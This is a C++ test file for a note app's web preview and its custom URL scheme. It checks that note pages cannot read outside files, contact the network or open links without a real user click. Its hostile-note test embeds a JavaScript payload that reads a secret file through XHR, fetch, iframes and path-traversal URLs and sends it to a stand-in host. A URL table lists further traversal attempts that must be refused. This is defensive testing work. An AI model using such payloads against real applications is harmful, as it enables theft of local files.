/*
 * Tests of the preview view and its file scheme: each fixture test hands a note fragment to
 * PreviewView::showPage, waits for the load, then inspects the page through evaluate() and drives
 * it with real mouse clicks. A local TCP server that only listens catches any request the page
 * makes to the network, and the RecordingWorkspace records every address the view hands to the
 * desktop. Secret files beside the attachment folder and in a separate temporary folder must never
 * reach the page. The last test checks PreviewSchemeHandler::fileForUrl directly against a table
 * of URLs.
 */
#include "library/previewpage.h"
#include "library/previewschemehandler.h"
#include "library/previewview.h"
#include "platform/recordingworkspace.h"
#include "platform/userdefaults.h"
#include "shared/weblinks.h"
#include "support/testsupport.h"

#include <QApplication>
#include <QDialog>
#include <QDir>
#include <QFileInfo>
#include <QLineEdit>
#include <QMenu>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <QWebEngineHistory>
#include <QWebEnginePage>

#include <gtest/gtest.h>

#include <optional>

namespace {

using TestSupport::writeFile;

// Generous: a web engine's first start on a loaded machine is slow.
constexpr int loadTimeout = 60000;

// Written into both secret files; the hostile-note test fails if this text appears anywhere in the
// page's HTML.
const QByteArray secret = "SECRET-HOSTNAME-51c2";

// A notebook with one note's attachment folder, a secret beside the note and one
// far outside the notebook.
class PreviewViewTest : public testing::Test
{
protected:
    // Any failed ASSERT here stops the test before its body runs, so a test never starts without
    // both folders and the listening server.
    void SetUp() override
    {
        // Cleared first so nothing a previous test stored carries over into this one.
        UserDefaults::resetStandardForTesting();
        // Links open at once unless a test asks for the confirmation.
        UserDefaults::standard().setBool(true, QLatin1String(WebLinks::warningKey));
        ASSERT_TRUE(notebook.isValid());
        ASSERT_TRUE(outside.isValid());
        // Listens on a port the system chooses; remoteUrl() builds addresses on that port, so any
        // fetch of them shows up as a connection waiting here.
        ASSERT_TRUE(server.listen(QHostAddress::LocalHost));
        // Secret.txt sits in the notebook, one level above this folder, so a page asking for
        // "../Secret.txt" reaches for it.
        attachments = notebook.filePath("Note");
        writeFile(attachments + "/pic.png", tinyPng());
        writeFile(notebook.filePath("Secret.txt"), secret);
        outsideSecret = outside.filePath("secret.txt");
        writeFile(outsideSecret, secret);
        // Shown at a real size so elements get layout boxes that centreOf() can measure and
        // userClick() can hit.
        view.resize(800, 600);
        view.show();
    }

    // Undoes the warning setting made in SetUp so it cannot leak into other tests.
    void TearDown() override { UserDefaults::resetStandardForTesting(); }

    static QByteArray tinyPng()
    {
        // A small valid PNG, the only file the hostile note may load.
        return QByteArray::fromBase64("iVBORw0KGgoAAAANSUhEUgAAAAQAAAAECAIAAAAmkwkpAAAAEElEQVR4nGP"
                                      "4z8AARwzEcQCukw/x0F8jngAAAABJRU5ErkJggg==");
    }

    // The spy is made before showPage so a quick loadFinished is not missed. The base and the
    // attachment folder passed are the same path. The result is false on timeout, otherwise the
    // success flag of the last load.
    bool showAndWait(const QString &fragment, const QString &style = QString())
    {
        QSignalSpy finished(&view, &QWebEngineView::loadFinished);
        view.showPage(PreviewPage::pageWithStyle(style, fragment), attachments, attachments);
        if (!finished.wait(loadTimeout))
            return false;
        return finished.constLast().value(0).toBool();
    }

    // runJavaScript answers asynchronously, so the event loop spins until the callback fills the
    // optional. On timeout the EXPECT fails and an invalid QVariant comes back, which reads as an
    // empty string or 0.
    QVariant evaluate(const QString &script)
    {
        std::optional<QVariant> result;
        view.page()->runJavaScript(script, [&](const QVariant &value) { result = value; });
        EXPECT_TRUE(QTest::qWaitFor([&] { return result.has_value(); }, loadTimeout));
        return result.value_or(QVariant());
    }

    // The centre of an element, in the view's coordinates.
    QPoint centreOf(const QString &id)
    {
        // The script returns [x, y] of the element's box centre; toInt() drops the fractions.
        const QVariantList box =
            evaluate(QStringLiteral("(function(){var r=document.getElementById('%1')"
                                    ".getBoundingClientRect();return [r.left+r.width/2,"
                                    "r.top+r.height/2];})()")
                         .arg(id))
                .toList();
        // Any answer that is not a two-item list gives (0,0).
        return box.size() == 2 ? QPoint(box.at(0).toInt(), box.at(1).toInt()) : QPoint();
    }

    // A click of the user's own, through the widget the engine draws into.
    void userClick(const QString &id, Qt::MouseButton button = Qt::LeftButton)
    {
        const QPoint at = centreOf(id);
        // Falls back to the view itself when it has no focus proxy.
        QWidget *target = view.focusProxy() ? view.focusProxy() : &view;
        // The move comes first so the page sees the pointer over the element before the press.
        QTest::mouseMove(target, at);
        QTest::mouseClick(target, button, {}, at);
    }

    QString remoteUrl(const char *path) const
    {
        return QStringLiteral("http://127.0.0.1:%1/%2").arg(server.serverPort()).arg(path);
    }

    QTemporaryDir notebook;
    QTemporaryDir outside;
    QString attachments;
    QString outsideSecret;
    // Never accepts, so a connection from the page stays pending and is visible to the checks.
    QTcpServer server;
    // Declared before the view, so it is built before the view and destroyed after it.
    RecordingWorkspace workspace;
    PreviewView view;
};

} // namespace

// Checks that the page renders, that the style argument reaches it, that inline scripts run, and
// that the remote image and style sheet never connect.
TEST_F(PreviewViewTest, ShowsThePageRunsScriptsAndReachesNothingRemote)
{
    const QString fragment = QStringLiteral("<h1 id=\"t\">Title</h1><img id=\"remote\" src=\"%1\">"
                                            "<link rel=\"stylesheet\" href=\"%2\">"
                                            "<script>document.title = 'ran';</script>")
                                 .arg(remoteUrl("pic.png"), remoteUrl("style.css"));
    // The style makes headings green, which the computed colour below confirms.
    ASSERT_TRUE(showAndWait(fragment, QStringLiteral("h1{color:rgb(0, 128, 0)}")));
    EXPECT_EQ(evaluate(QStringLiteral("document.getElementById('t').textContent")).toString(),
              QStringLiteral("Title"));
    EXPECT_EQ(evaluate(QStringLiteral("getComputedStyle(document.getElementById('t')).color"))
                  .toString(),
              QStringLiteral("rgb(0, 128, 0)"));
    EXPECT_EQ(evaluate(QStringLiteral("document.title")).toString(), QStringLiteral("ran"));
    // The image and style sheet were due before the load could finish.
    QCoreApplication::processEvents();
    // Both a connection already queued and one arriving at once count as a failure.
    EXPECT_FALSE(server.hasPendingConnections());
    EXPECT_FALSE(server.waitForNewConnection(0));
}

TEST_F(PreviewViewTest, HostileNoteReadsNothingOutsideItsAttachmentsAndSendsNothingOut)
{
    // A file URL for the secret outside the notebook.
    const QString fileUrl = QUrl::fromLocalFile(outsideSecret).toString();
    // The note of the report, and its fetch and frame variants: each tries to read a
    // file and hand it to the desktop's browser.
    const QString fragment =
        QStringLiteral(
            "<a id=\"normal\" href=\"https://example.org/normal\">a normal link</a>"
            "<div id=\"out\"></div><img id=\"own\" src=\"pic.png\">"
            "<script>"
            "window.tries = 0;"
            "function note(what){ document.getElementById('out').textContent += '|' + what;"
            "  window.tries++; }"
            "function leak(what){ var a=document.createElement('a');"
            "  a.href='https://example.invalid/?d='+encodeURIComponent(what);"
            "  document.body.appendChild(a); a.click(); note(what); }"
            "try { var x=new XMLHttpRequest(); x.open('GET','%1',false); x.send();"
            "  leak(x.responseText); } catch (e) { note('xhr refused'); }"
            "['%1', '../Secret.txt', 'lorewick-preview://note/../Secret.txt',"
            " 'lorewick-preview://note/%2e%2e/Secret.txt', 'lorewick-preview://other/Secret.txt']"
            ".forEach(function(u){ fetch(u).then(function(r){ return r.text(); })"
            "  .then(leak, function(){ note('fetch refused'); }); });"
            "</script>"
            "<iframe id=\"f1\" src=\"%1\"></iframe>"
            "<iframe id=\"f2\" src=\"../Secret.txt\"></iframe>"
            "<iframe id=\"f3\" src=\"lorewick-preview://note/%2e%2e/Secret.txt\"></iframe>")
            .arg(fileUrl);
    // Six attempts are made: the synchronous XHR and the five fetch addresses. Each ends in
    // exactly one note() call, directly when refused or through leak(), so window.tries reaches 6
    // only once all have settled.
    ASSERT_TRUE(showAndWait(fragment));
    // Every attempt has come back (refused) before we look.
    EXPECT_TRUE(QTest::qWaitFor(
        [&] { return evaluate(QStringLiteral("window.tries")).toInt() == 6; }, loadTimeout))
        << evaluate(QStringLiteral("document.getElementById('out').textContent"))
               .toString()
               .toStdString();
    // Anything leak() or note() read lands in the "out" element, so the whole document is searched
    // for the secret.
    const QString shown = evaluate(QStringLiteral("document.documentElement.outerHTML")).toString();
    EXPECT_FALSE(shown.contains(QLatin1String(secret))) << shown.toStdString();
    // The note's own picture was served, nothing else.
    EXPECT_TRUE(evaluate(QStringLiteral("document.getElementById('own').naturalWidth")).toInt() ==
                4);
    // Canonical, as the handler reports it; a temporary folder can sit behind a symbolic link.
    const QString ownPicture = QFileInfo(attachments + "/pic.png").canonicalFilePath();
    // Exactly one entry: none of the fetches or frames made the handler serve a file.
    EXPECT_EQ(view.schemeHandler()->servedFiles(), QStringList{ownPicture});

    // A click of the user's own on a normal link still opens it, and it is the only
    // address that ever left the view.
    userClick(QStringLiteral("normal"));
    // The events are processed after the first request arrives so that any later request is
    // counted too; the anchors leak() clicked by script must add none.
    ASSERT_TRUE(QTest::qWaitFor([&] { return !workspace.requests.isEmpty(); }, loadTimeout));
    QCoreApplication::processEvents();
    ASSERT_EQ(workspace.requests.size(), 1);
    EXPECT_EQ(workspace.requests.at(0).action, RecordingWorkspace::Action::OpenUrl);
    EXPECT_EQ(workspace.requests.at(0).target, QStringLiteral("https://example.org/normal"));
}

// The script tries a scripted click, window.open, a form post and a timed redirect; none of them
// may reach the workspace.
TEST_F(PreviewViewTest, OnlyAUsersClickLetsALinkLeaveTheView)
{
    const QString fragment = QStringLiteral(
        "<a id=\"scripted\" href=\"https://example.org/scripted\">s</a>"
        "<a id=\"web\" href=\"https://example.org/x\">web</a>"
        "<a id=\"mail\" href=\"mailto:a@example.org\">mail</a>"
        "<a id=\"file\" href=\"file:///etc/hostname\">file</a>"
        "<form id=\"form\" action=\"https://example.org/form\" method=\"post\">"
        "<input name=\"q\" value=\"v\"></form>"
        "<script>"
        "document.getElementById('scripted').click();"
        "window.open('https://example.org/window');"
        "document.getElementById('form').submit();"
        "setTimeout(function(){ location.href = 'https://example.org/redirect'; }, 0);"
        "</script>");
    ASSERT_TRUE(showAndWait(fragment));
    // A click on a file link opens nothing either; then one on a web link.
    userClick(QStringLiteral("file"));
    userClick(QStringLiteral("web"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !workspace.requests.isEmpty(); }, loadTimeout));
    userClick(QStringLiteral("mail"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return workspace.requests.size() >= 2; }, loadTimeout));
    QCoreApplication::processEvents();
    // Exactly two: the web and mail links, and nothing from the script's attempts or the file
    // link.
    ASSERT_EQ(workspace.requests.size(), 2);
    EXPECT_EQ(workspace.requests.at(0).target, QStringLiteral("https://example.org/x"));
    EXPECT_EQ(workspace.requests.at(1).target, QStringLiteral("mailto:a@example.org"));
    // The page is the one we showed.
    EXPECT_EQ(view.url().scheme(), QStringLiteral("lorewick-preview"));
}

TEST_F(PreviewViewTest, ClickedLinkGoesThroughTheConfirmationWhenAsked)
{
    // False here means every clicked link must pass through the confirmation dialog first.
    UserDefaults::standard().setBool(false, QLatin1String(WebLinks::warningKey));
    ASSERT_TRUE(
        showAndWait(QStringLiteral("<a id=\"web\" href=\"https://example.org/x\">web</a>")));
    std::optional<QString> asked;
    QTimer answer;
    // The dialog is modal, so only a timer firing inside its event loop can answer it. Polling
    // every 20 ms finds it whenever it appears, reads the address from its line edit (empty if
    // there is none) and cancels.
    QObject::connect(&answer, &QTimer::timeout, [&] {
        if (auto *dialog = qobject_cast<QDialog *>(QApplication::activeModalWidget())) {
            asked = dialog->findChild<QLineEdit *>() ? dialog->findChild<QLineEdit *>()->text()
                                                     : QString();
            dialog->reject();
        }
    });
    answer.start(20);
    userClick(QStringLiteral("web"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return asked.has_value(); }, loadTimeout));
    EXPECT_EQ(*asked, QStringLiteral("https://example.org/x"));
    // Lets any open request that follows the cancel arrive before the workspace is checked.
    QCoreApplication::processEvents();
    // Cancelled: nothing opened.
    EXPECT_TRUE(workspace.requests.isEmpty());
}

TEST_F(PreviewViewTest, InPageAnchorsJumpAlsoInTheScriptForm)
{
    // The tall paragraphs make the page scroll, so a scrollY above 1000 proves the jump to the
    // footnote happened.
    const QString filler = QStringLiteral("<p style=\"height:3000px\">long</p>");
    ASSERT_TRUE(
        showAndWait(QStringLiteral("<a id=\"script\" href=\"javascript:;\" "
                                   "onclick=\"document.location.hash='fn1';\">1</a>"
                                   "<a id=\"plain\" href=\"#top\">top</a><p id=\"top\">t</p>") +
                    filler + QStringLiteral("<p id=\"fn1\">the footnote</p>") + filler));
    const QUrl shown = view.url();
    userClick(QStringLiteral("script"));
    EXPECT_TRUE(QTest::qWaitFor([&] { return view.url().fragment() == QStringLiteral("fn1"); },
                                loadTimeout));
    EXPECT_GT(evaluate(QStringLiteral("window.scrollY")).toInt(), 1000);
    // Only the fragment changed; the same page is still shown.
    EXPECT_EQ(view.url().adjusted(QUrl::RemoveFragment), shown.adjusted(QUrl::RemoveFragment));
    evaluate(QStringLiteral("window.scrollTo(0, 0); true"));
    userClick(QStringLiteral("plain"));
    EXPECT_TRUE(QTest::qWaitFor([&] { return view.url().fragment() == QStringLiteral("top"); },
                                loadTimeout));
    // Anchor jumps stay inside the page and hand nothing to the desktop.
    EXPECT_TRUE(workspace.requests.isEmpty());
}

TEST_F(PreviewViewTest, NoWayBackAndAMenuOfOurOwn)
{
    ASSERT_TRUE(showAndWait(QStringLiteral("<p id=\"a\">first note</p>")));
    ASSERT_TRUE(showAndWait(QStringLiteral("<p id=\"b\">second note</p>")));
    // Two loads in a row leave no history to go back to, and the Back action below must leave the
    // second note in place.
    EXPECT_FALSE(view.history()->canGoBack());
    view.triggerPageAction(QWebEnginePage::Back);
    // Lets the Back action's effects, if any, run before the text is read.
    QTest::qWait(0);
    EXPECT_EQ(evaluate(QStringLiteral("document.body.innerText")).toString().trimmed(),
              QStringLiteral("second note"));

    // A right click brings our menu, not the engine's.
    userClick(QStringLiteral("b"), Qt::RightButton);
    QMenu *menu = nullptr;
    ASSERT_TRUE(QTest::qWaitFor(
        [&] {
            // The menu is a top-level widget; a visible one is searched for until it appears.
            for (QWidget *widget : QApplication::topLevelWidgets())
                if (auto *candidate = qobject_cast<QMenu *>(widget);
                    candidate && candidate->isVisible())
                    menu = candidate;
            return menu != nullptr;
        },
        loadTimeout));
    QStringList titles;
    for (QAction *action : menu->actions())
        if (!action->isSeparator())
            titles << action->text();
    EXPECT_EQ(titles, (QStringList{"Copy", "Select All", "Edit Note"}));
    // Copy comes first and is disabled because nothing is selected.
    EXPECT_FALSE(menu->actions().at(0)->isEnabled()); // nothing selected
    menu->close();

    // On a link it offers the link as well.
    std::unique_ptr<QMenu> linkMenu(view.makeContextMenu(QUrl("https://example.org/")));
    titles.clear();
    for (QAction *action : linkMenu->actions())
        if (!action->isSeparator())
            titles << action->text();
    EXPECT_EQ(titles, (QStringList{"Copy", "Select All", "Open Link", "Copy Link", "Edit Note"}));
}

TEST_F(PreviewViewTest, BigPageShowsWhole)
{
    // Beyond the 2 MB that a page handed over inline may have.
    const QString filler =
        QStringLiteral("<p>%1</p>").arg(QStringLiteral("word ").repeated(3 * 1024 * 1024 / 5));
    // The paragraph after the filler proves the tail of the page arrived.
    ASSERT_TRUE(showAndWait(QStringLiteral("<h1 id=\"t\">Big</h1>") + filler +
                            QStringLiteral("<p id=\"end\">end</p>")));
    EXPECT_EQ(evaluate(QStringLiteral("document.getElementById('end').textContent")).toString(),
              QStringLiteral("end"));
}

// fileForUrl resolves the URL's path against the base and answers with the canonical file only
// when it lies inside the folder; every other case gives an empty string.
TEST(PreviewSchemeHandlerTest, ServesOnlyFilesInsideTheAttachmentFolder)
{
    QTemporaryDir root;
    ASSERT_TRUE(root.isValid());
    const QString note = root.filePath("Note");
    writeFile(note + "/pic.png", "x");
    writeFile(note + "/a b.png", "x");
    writeFile(root.filePath("Secret.txt"), "s");
    QDir().mkpath(note + "/sub");
    // A symbolic link inside the folder pointing at the secret outside it; its row expects a
    // refusal.
    QFile::link(root.filePath("Secret.txt"), note + "/link.txt");
    // A package whose base is the bundle but whose served folder is only its assets folder.
    const QString package = root.filePath("P.textbundle");
    writeFile(package + "/assets/p.png", "x");
    writeFile(package + "/text.md", "x");
    const auto canonical = [](const QString &path) { return QFileInfo(path).canonicalFilePath(); };
    struct Row
    {
        const char *url;
        QString base;
        QString folder;
        QString expected;
    };
    // Plain and percent-encoded parent steps, an encoded slash, the link, folders, another host, a
    // file URL and an empty base are all refused. In the package, assets/p.png resolves inside the
    // folder and is served, while text.md lies inside the base but outside the folder and is
    // refused.
    const Row rows[] = {
        {"lorewick-preview://note/pic.png", note, note, canonical(note + "/pic.png")},
        {"lorewick-preview://note/a%20b.png", note, note, canonical(note + "/a b.png")},
        {"lorewick-preview://note/sub/../pic.png", note, note, canonical(note + "/pic.png")},
        {"lorewick-preview://note/../Secret.txt", note, note, QString()},
        {"lorewick-preview://note/%2e%2e/Secret.txt", note, note, QString()},
        {"lorewick-preview://note/%2E%2E%2FSecret.txt", note, note, QString()},
        {"lorewick-preview://note/link.txt", note, note, QString()},
        {"lorewick-preview://note/sub", note, note, QString()},
        {"lorewick-preview://note/", note, note, QString()},
        {"lorewick-preview://other/pic.png", note, note, QString()},
        {"file:///etc/hostname", note, note, QString()},
        {"lorewick-preview://note/pic.png", QString(), QString(), QString()},
        {"lorewick-preview://note/assets/p.png", package, package + "/assets",
         canonical(package + "/assets/p.png")},
        {"lorewick-preview://note/text.md", package, package + "/assets", QString()},
    };
    // The failing row's URL is printed with the failure.
    for (const Row &row : rows)
        EXPECT_EQ(
            PreviewSchemeHandler::fileForUrl(QUrl(QLatin1String(row.url)), row.base, row.folder),
            row.expected)
            << row.url;
}
